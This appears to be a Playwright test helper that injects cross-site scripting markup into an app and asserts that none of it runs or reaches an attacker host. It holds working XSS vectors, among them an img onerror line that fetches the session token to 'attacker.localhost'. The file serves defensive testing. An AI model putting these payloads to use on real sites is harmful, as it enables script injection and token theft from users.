import { expect, type BrowserContext, type Page, type Route } from '@playwright/test';
import { API_PORT, type AppUnderTest } from './app';

/** A host no page of the app may reach; the browser tests answer it themselves and note every request. */
export const ATTACKER = `http://attacker.localhost:${API_PORT}`;

/** An icon whose SVG carries a handler that runs as soon as it is parsed into a live element. */
const ICON_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><img src="x" onerror="__xss(\'icon svg\')">' +
  '<circle cx="5" cy="5" r="4"/></svg>';

/** The hostile vectors, each reporting through `__xss` or by loading from the attacker host. */
export function hostileMarkup(place: string): string {
  return [
    `<p>Safe text of the ${place}</p>`,
    `<ion-icon src="${ATTACKER}/icon.svg"></ion-icon>`,
    `<svg><use href="${ATTACKER}/sprite.svg#x"></use></svg>`,
    `<iframe srcdoc="<script>parent.__xss('srcdoc')</script>"></iframe>`,
    `<img src="x" onerror="__xss('img');fetch('${ATTACKER}/steal?t='+sessionStorage.getItem('token'))">`,
    `<a href="javascript:__xss('link')">Open the ${place} offer</a>`,
  ].join('');
}

/** What the browser did that a hostile text could have caused. */
export interface Watch {
  /** Scripts of the hostile markup that ran. */
  ran: string[];
  /** Every request of the page to the attacker host. */
  attackerRequests: string[];
  /** Every request of the page: address and whether it carried a bearer token. */
  requests: { url: string; authorization: string | undefined }[];
}

/** Serves the attacker host and notes what runs and what is requested, in every frame of the page. */
export async function watchForAttack(page: Page, context: BrowserContext = page.context()): Promise<Watch> {
  const watch: Watch = { ran: [], attackerRequests: [], requests: [] };
  await page.exposeFunction('__xss', (what: unknown) => watch.ran.push(String(what)));
  page.on('request', (request) => {
    watch.requests.push({ url: request.url(), authorization: request.headers()['authorization'] });
  });
  await context.route(/^http:\/\/attacker\.localhost(:\d+)?\//, (route: Route) => {
    watch.attackerRequests.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'image/svg+xml', body: ICON_SVG });
  });
  return watch;
}

/**
 * Nothing of the hostile markup ran or loaded, and the token went to the API host only: in the browser's
 * own requests and in the stand-in's log of every host it serves.
 */
export async function expectNoAttack(app: AppUnderTest, watch: Watch): Promise<void> {
  // Handlers of lazily loaded parts (icons, frames) get their chance first.
  await app.page.waitForTimeout(800);
  expect(watch.ran).toEqual([]);
  expect(watch.attackerRequests).toEqual([]);
  const apiOrigin = `http://${app.edition}.localhost:${API_PORT}`;
  const bearers = watch.requests.filter((r) => r.authorization !== undefined);
  expect(bearers.length).toBeGreaterThan(0);
  expect(bearers.filter((r) => new URL(r.url).origin !== apiOrigin)).toEqual([]);
  const logged = await app.api.log();
  const tokens = logged.filter((r) => r.headers['authorization'] !== undefined);
  expect(tokens.filter((r) => r.host !== `${app.edition}.localhost:${API_PORT}`)).toEqual([]);
  expect(logged.filter((r) => r.host.startsWith('attacker'))).toEqual([]);
}
